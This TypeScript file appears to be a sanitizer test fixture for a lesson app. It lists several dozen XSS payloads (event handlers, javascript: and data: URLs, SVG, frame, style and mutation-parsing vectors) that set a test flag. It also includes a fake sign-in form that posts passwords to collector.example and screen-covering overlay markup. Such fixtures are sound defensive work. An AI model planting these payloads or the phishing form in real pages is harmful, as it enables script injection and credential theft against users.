/**
 * The team's own corpus of hostile server markup. Each case sets `window.__xss` (or opens a
 * browser dialog) should anything of it run, so a test can tell a cleaned box from an armed one.
 * It always runs; the public vectors beside the project are driven as well when they are there.
 */
export interface HostileCase {
  kind: 'handler' | 'address' | 'svg' | 'frame' | 'style' | 'mutation' | 'form' | 'layer';
  title: string;
  payload: string;
}

const flag = (n: number) => `window.__xss=${n}`;

export const HOSTILE_MARKUP: readonly HostileCase[] = [
  // Event handlers, on elements that fire them without a click.
  { kind: 'handler', title: 'broken picture', payload: `<img src=x onerror="${flag(1)}">` },
  {
    kind: 'handler',
    title: 'handler without quotes or spaces',
    payload: `<img/src=x/onerror=${flag(2)}>`,
  },
  {
    kind: 'handler',
    title: 'handler in capitals',
    payload: `<IMG SRC=x ONERROR="${flag(3)}">`,
  },
  { kind: 'handler', title: 'body onload', payload: `<body onload="${flag(4)}">text</body>` },
  {
    kind: 'handler',
    title: 'details that open by themselves',
    payload: `<details open ontoggle="${flag(5)}">Class notes</details>`,
  },
  {
    kind: 'handler',
    title: 'focus handler with autofocus',
    payload: `<input autofocus onfocus="${flag(6)}" value="Your answer">`,
  },
  {
    kind: 'handler',
    title: 'video that fails to load',
    payload: `<video src=x onerror="${flag(7)}"></video>`,
  },
  {
    kind: 'handler',
    title: 'audio source that fails',
    payload: `<audio><source src=x onerror="${flag(8)}"></audio>`,
  },
  {
    kind: 'handler',
    title: 'marquee start',
    payload: `<marquee onstart="${flag(9)}">News</marquee>`,
  },
  {
    kind: 'handler',
    title: 'handler hidden by entity-encoded quote',
    payload: `<img src=x onerror=&#34;${flag(10)}&#34;>`,
  },

  // Script elements and script or data addresses.
  { kind: 'address', title: 'script element', payload: `<script>${flag(11)}</script>` },
  {
    kind: 'address',
    title: 'script with a source',
    payload: `<script src="data:text/javascript,${flag(12)}"></script>`,
  },
  {
    kind: 'address',
    title: 'script address on a link, clicked later',
    payload: `<a href="javascript:${flag(13)}">Open the lesson</a>`,
  },
  {
    kind: 'address',
    title: 'script address with tabs and entities',
    payload: `<a href="jav&#x09;ascript&colon;${flag(14)}">Read more</a>`,
  },
  {
    kind: 'address',
    title: 'script address in capitals with spaces',
    payload: `<a href=" JAVASCRIPT:${flag(15)}">Open</a>`,
  },
  {
    kind: 'address',
    title: 'data address of an HTML page on a link',
    payload: `<a href="data:text/html,<script>${flag(16)}</script>">Download</a>`,
  },
  {
    kind: 'address',
    title: 'form that posts to a script address',
    payload: `<form action="javascript:${flag(17)}"><button>Send</button></form>`,
  },
  {
    kind: 'address',
    title: 'button with a form action',
    payload: `<form><button formaction="javascript:${flag(18)}">Send</button></form>`,
  },
  {
    kind: 'address',
    title: 'meta refresh to a script address',
    payload: `<meta http-equiv="refresh" content="0;url=javascript:${flag(19)}">`,
  },
  {
    kind: 'address',
    title: 'base address taking over relative links',
    payload: `<base href="javascript:${flag(20)}//"><a href="x">Next</a>`,
  },

  // SVG and MathML.
  { kind: 'svg', title: 'svg onload', payload: `<svg onload="${flag(21)}"></svg>` },
  {
    kind: 'svg',
    title: 'script inside svg',
    payload: `<svg><script>${flag(22)}</script></svg>`,
  },
  {
    kind: 'svg',
    title: 'svg animation that sets a script address',
    payload: `<svg><a><animate attributeName="href" values="javascript:${flag(23)}"/><text y="20">Go</text></a></svg>`,
  },
  {
    kind: 'svg',
    title: 'svg use of a data document',
    payload: `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${flag(24)}'/></svg>#x"/></svg>`,
  },
  {
    kind: 'svg',
    title: 'svg foreignObject with a picture',
    payload: `<svg><foreignObject><img src=x onerror="${flag(25)}"></foreignObject></svg>`,
  },
  {
    kind: 'svg',
    title: 'mathml link with a script address',
    payload: `<math><mi xlink:href="javascript:${flag(26)}">x</mi></math>`,
  },

  // Frames, objects and embeds.
  {
    kind: 'frame',
    title: 'frame with a script address',
    payload: `<iframe src="javascript:${flag(27)}"></iframe>`,
  },
  {
    kind: 'frame',
    title: 'frame with inline document',
    payload: `<iframe srcdoc="<script>parent.${flag(28)}</script>"></iframe>`,
  },
  {
    kind: 'frame',
    title: 'object with a script address',
    payload: `<object data="javascript:${flag(29)}"></object>`,
  },
  {
    kind: 'frame',
    title: 'embed of a data document',
    payload: `<embed src="data:text/html,<script>parent.${flag(30)}</script>">`,
  },
  {
    kind: 'frame',
    title: 'frameset onload',
    payload: `<frameset onload="${flag(31)}"></frameset>`,
  },

  // Style: scripts in style, and style that covers the screen.
  {
    kind: 'style',
    title: 'style element with an import',
    payload: `<style>@import "javascript:${flag(32)}";</style><p>Lesson</p>`,
  },
  {
    kind: 'style',
    title: 'style attribute with a script address',
    payload: `<div style="background:url(javascript:${flag(33)})">Homework</div>`,
  },
  {
    kind: 'style',
    title: 'link element with a stylesheet',
    payload: `<link rel="stylesheet" href="javascript:${flag(34)}">`,
  },
  {
    kind: 'style',
    title: 'animation end handler',
    payload: `<style>@keyframes k{}</style><p style="animation:k 1s" onanimationend="${flag(35)}">Due</p>`,
  },

  // Mutation cases: markup that becomes armed when the browser re-parses it.
  {
    kind: 'mutation',
    title: 'noscript re-parsing',
    payload: `<noscript><p title="</noscript><img src=x onerror=${flag(36)}>">`,
  },
  {
    kind: 'mutation',
    title: 'comment that closes early',
    payload: `<!--><img src=x onerror=${flag(37)}>-->`,
  },
  {
    kind: 'mutation',
    title: 'textarea breaking out',
    payload: `<textarea></textarea><img src=x onerror=${flag(38)}></textarea>`,
  },
  {
    kind: 'mutation',
    title: 'svg style namespace confusion',
    payload: `<svg></p><style><a id="</style><img src=1 onerror=${flag(39)}>">`,
  },
  {
    kind: 'mutation',
    title: 'form and math nesting',
    payload: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${flag(40)}>`,
  },
  {
    kind: 'mutation',
    title: 'template content',
    payload: `<template><img src=x onerror="${flag(41)}"></template><p>Template</p>`,
  },
  {
    kind: 'mutation',
    title: 'title element breakout',
    payload: `<title><img src=x onerror=${flag(42)}></title>`,
  },
  {
    kind: 'mutation',
    title: 'nested broken tags',
    payload: `<<img src=x onerror=${flag(43)}//<`,
  },
  {
    kind: 'mutation',
    title: 'dialog alert through a handler',
    payload: `<img src=x onerror="alert('xss')">`,
  },
];

/**
 * Lesson markup that runs nothing by itself but takes the set away from the student: forms that
 * navigate the web view (or send what was typed elsewhere), their controls, and layers lifted
 * out of the lesson's box over the set's own controls.
 */
export const HOSTILE_LESSON_MARKUP: readonly HostileCase[] = [
  {
    kind: 'form',
    title: 'sign-in form posting elsewhere',
    payload:
      '<form action="https://collector.example/steal" method="post"><p>Sign in again</p>' +
      '<input name="user"><input type="password" name="password"><button>Sign in</button></form>',
  },
  {
    kind: 'form',
    title: 'form with a script action',
    payload: `<form action="javascript:${flag(44)}"><input type="submit" value="Next"></form>`,
  },
  {
    kind: 'form',
    title: 'control tied to a form by id, with its own action',
    payload: `<form id="f"></form><button form="f" formaction="javascript:${flag(45)}">Check</button>`,
  },
  {
    kind: 'form',
    title: 'choice controls',
    payload:
      '<p>Pick one</p><select name="s"><option>a</option></select><textarea>notes</textarea>' +
      '<input type="checkbox" checked><input type="image" src="x" formaction="https://collector.example/">',
  },
  {
    kind: 'layer',
    title: 'fixed layer over the whole screen',
    payload:
      '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #fff">Covered</div>',
  },
  {
    kind: 'layer',
    title: 'fixed rule in a style element',
    payload:
      '<p>Rule</p><style>.cover{position:fixed;left:0;bottom:0;width:100vw;height:120px;z-index:99999;background:red}</style>' +
      '<div class="cover">Covered</div>',
  },
  {
    kind: 'layer',
    title: 'sticky and important fixed layers',
    payload:
      '<div style="position: sticky; top: 0">Stuck</div>' +
      '<div style="position: fixed !important; top: 0; height: 100vh; width: 100vw">Covered</div>',
  },
  {
    kind: 'layer',
    title: 'absolute layer pushed out of its box',
    payload:
      '<div style="position: absolute; top: -2000px; left: -2000px; width: 5000px; height: 5000px; z-index: 99999; background: #fff">Covered</div>',
  },
];
